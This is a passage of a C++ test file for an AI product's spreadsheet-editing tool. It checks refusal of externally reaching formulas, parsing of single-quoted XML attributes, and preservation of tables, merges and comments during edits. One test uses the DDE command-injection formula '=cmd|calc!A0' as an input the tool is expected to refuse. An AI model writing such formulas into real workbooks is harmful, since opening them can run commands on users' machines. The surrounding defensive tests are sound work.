                                R"(CONCAT("a|b","c"))", R"(IF(A1="file","x","y"))", "'My Sheet'!A1*2",
                                R"(IF(A1="Book1.xlsx!x",1,0))", "'Q1.2024'!A1", "REGISTERED_TOTAL*2",
                                R"(INFO("numfile"))", R"(CELL("address",A1))", R"(HYPERLINK(B2,"open"))",
                                R"(HYPERLINK("https://example.com/a?b=1","site"))", R"("Total: "&A1)",
                                "\uFF33\uFF35\uFF2D(A1:A3)", "MYINFO(A1)", R"(CONCAT("https",A1))"}) {
        EXPECT_EQ(externalReach(formula), std::nullopt) << formula;
    }
    const Json content = Json::parse(R"({"rows": [[1]]})");
    const auto path = write("formulas.xlsx", create(&content, "f", "Zorvy AI", false));
    // Unlike the table above, the command gets the formula with its `=`. The message carries the
    // reason from externalReach and names the worksheet `Sheet1`, the name a workbook gets here
    // when the JSON gives rows without sheets.
    EXPECT_EQ(refusal(path, "set_formula", R"({"cell": "B1", "formula": "=cmd|calc!A0"})"),
              "The formula in B1 of worksheet `Sheet1` uses a DDE link, which reaches outside the workbook. Zorvy will "
              "not write it; remove it or use a spreadsheet application.");
}

// `xml` with every attribute value in single quotes, as XML allows (values holding a single
// quote keep their double quotes).
std::string withSingleQuotes(const std::string& xml) {
    // Quotes are swapped in place one for one, so the length stays the same and the positions
    // found in the scan stay valid.
    std::string out = xml;
    bool inTag = false;
    for (std::size_t i = 0; i < out.size(); ++i) {
        if (!inTag) {
            // Only quotes inside a tag delimit values; those in text must stay. A comment or CDATA
            // section also begins with `<` but has no attributes, so it does not switch the flag
            // on. The XML declaration does, and its values are changed as well.
            inTag = out[i] == '<' && out.compare(i, 4, "<!--") != 0 && out.compare(i, 9, "<![CDATA[") != 0;
            continue;
        }
        if (out[i] == '>') {
            inTag = false;
        } else if (out[i] == '"' || out[i] == '\'') {
            // Looks for the same kind of quote that opened the value. Jumping to it below means
            // that a `>` or the other quote inside the value is not taken for markup.
            const std::size_t close = out.find(out[i], i + 1);
            if (close == std::string::npos) break;
            // find returns npos, the largest value, when no single quote follows, so the test
            // holds then too. name="Data" becomes name='Data', while name="it's" stays, because
            // its single quote comes before `close` and would end the value early.
            if (out[i] == '"' && out.find('\'', i + 1) > close) out[i] = out[close] = '\'';
            i = close;
        }
    }
    return out;
}

// Every attribute of every part written in single quotes, and a sheet whose name spells
// another attribute in double quotes: the workbook reads as with double quotes, an edit
// finds its sheet, cells, styles, table and merged cells, and keeps the other parts.
TEST_F(SpreadsheetDataSafety, AttributesReadInEitherQuote) {
    // Puts in one file what an edit has to find through attributes: fonts, merged cells, a column
    // width, a comment and a table, the last two in parts of their own that are reached through
    // relationships.
    const auto path = openpyxlBook("quotes.xlsx",
                                   "from openpyxl.styles import Font\nfrom openpyxl.worksheet.table import Table\n"
                                   "from openpyxl.comments import Comment\n"
                                   "ws['A1'] = 'text'; ws['B1'] = 3; ws['B2'] = 2.5; ws['B2'].font = Font(bold=True)\n"
                                   "ws.merge_cells('C3:D3'); ws['C3'] = 'merged'; ws['B3'] = 1; ws.column_dimensions['B'].width = 20\n"
                                   "ws['A2'].comment = Comment('note', 'me')\n"
                                   "two = wb.create_sheet('Two'); two.append(['name', 'value']); two.append(['a', 1]); two.append(['b', 2])\n"
                                   "two.add_table(Table(displayName='Things', ref='A1:B3'))\n"
                                   "two['D1'] = '=SUM(B2:B3)'\n");
    const Package doubled = MiniZip::readValidated(testing::readFile(path));
    // `doubled` stays as openpyxl wrote it and is the yardstick for reading; `quoted` is both the
    // file to edit and the later yardstick for untouched parts.
    Package quoted = doubled;
    for (auto& [name, data] : quoted)
        if (text::endsWith(name, ".xml") || text::endsWith(name, ".rels")) data = withSingleQuotes(data);
    // Makes sure the conversion took place. Otherwise the rest would pass while testing double
    // quotes again. The replacement that builds `named` below relies on this spelling too.
    ASSERT_NE(quoted.at("xl/workbook.xml").find("name='Sheet' sheetId='1'"), std::string::npos) << quoted.at("xl/workbook.xml");
    ASSERT_EQ(quoted.at("xl/worksheets/sheet1.xml").find("=\""), std::string::npos);
    const auto single = write("single.xlsx", archive(quoted));
    EXPECT_EQ(read(quoted, single), read(doubled, path));

    ASSERT_EQ(editFailure(single, "set_cell", R"({"cell": "F9", "value": 7})"), "(edited)");
    ASSERT_EQ(editFailure(single, "format_range", R"({"range": "A1", "style": "bold"})"), "(edited)");
    ASSERT_EQ(editFailure(single, "set_cell", R"({"sheet": "Two", "cell": "B2", "value": 5})"), "(edited)");
    // The table covers A1:B3, so row 1 holds its column names. B2, changed just before, is a data
    // cell of the same table and is allowed; A1 is not.
    EXPECT_EQ(refusal(single, "set_cell", R"({"sheet": "Two", "cell": "A1", "value": "label"})"),
              "Cell A1 of worksheet `Two` is a column name of table `Things`; Zorvy will not change it, since the table "
              "would keep the old name. Rename the column in a spreadsheet application.");
    // The message names both obstacles, so the merged cells and the comment's cell must have been
    // found in single-quoted XML.
    EXPECT_EQ(refusal(single, "sort_rows", R"({"column": "B"})"),
              "Sorting worksheet `Sheet` would move rows away from its merged cells (C3:D3) and comments (on A2), which "
              "would stay where they are. Zorvy will not sort it; use a spreadsheet application.");
    const auto run = testing::runPython(
        "import sys, openpyxl\n"
        "wb = openpyxl.load_workbook(sys.argv[1]); ws = wb['Sheet']\n"
        "print(ws['F9'].value, ws['A1'].font.b, ws['B2'].font.b, ws.merged_cells.ranges, ws.column_dimensions['B'].width,\n"
        "      ws['A2'].comment.text, wb['Two'].tables['Things'].ref, wb['Two']['B2'].value, wb['Two']['D1'].value)\n",
        {single.string()});
    // F9 and the bold A1 come from the edits, and B2 of `Two` went from 1 to 5. The bold B2 of
    // `Sheet`, the merge, the width, the comment, the table range and the formula were there
    // before and must survive.
    EXPECT_EQ(run.output, "7 True True [<MergedCellRange C3:D3>] 20.0 note A1:B3 5 =SUM(B2:B3)\n");
    const Package after = MiniZip::readValidated(testing::readFile(single));
    for (const auto& [name, data] : quoted) {
        // The edits touch both sheets and the styles, and the core properties may be rewritten
        // too, so these are not compared. What remains must equal the single-quoted bytes, so an
        // untouched part may not even be written out again with other quotes.
        if (name == "xl/worksheets/sheet1.xml" || name == "xl/worksheets/sheet2.xml" || name == "xl/styles.xml" ||
            name == "docProps/core.xml")
            continue;
        ASSERT_TRUE(after.contains(name)) << name;
        EXPECT_EQ(after.at(name), data) << name;
    }

    // The first sheet named `Data r:id="rId2"`, its double quotes inside single ones.
    Package named = quoted;
    // The spaces around the attribute keep the replacement to this exact name. The hidden id is
    // that of the other sheet: if it were taken for the real one, the first sheet would show
    // `name` in A1, the table's heading, and not `text`.
    named["xl/workbook.xml"] = text::replaceAll(named["xl/workbook.xml"], " name='Sheet' ", R"( name='Data r:id="rId2"' )");
    const auto tricky = write("tricky.xlsx", archive(named));
    const auto sheets = parseWorkbook(named);
    ASSERT_EQ(sheets.size(), 2u);
    EXPECT_EQ(sheets[0].name, R"(Data r:id="rId2")");
    EXPECT_EQ(sheets[0].rows[0][0].value, "text");
    EXPECT_EQ(sheets[1].name, "Two");
    // The quotes of the sheet name are escaped for JSON, so the command receives the name exactly
    // as parseWorkbook returned it.
    ASSERT_EQ(editFailure(tricky, "set_cell", R"({"sheet": "Data r:id=\"rId2\"", "cell": "F9", "value": 8})"), "(edited)");
    const auto edited = parseWorkbook(MiniZip::readValidated(testing::readFile(tricky)));
    ASSERT_EQ(edited.size(), 2u);
    // Rows and columns count from 0, so [8][5] is row 9, column F. The model holds the number as
    // text.
    EXPECT_EQ(edited[0].rows[8][5].value, "8");
    EXPECT_EQ(edited[0].rows[0][0].value, "text");
}

}  // namespace
}  // namespace zorvy::office
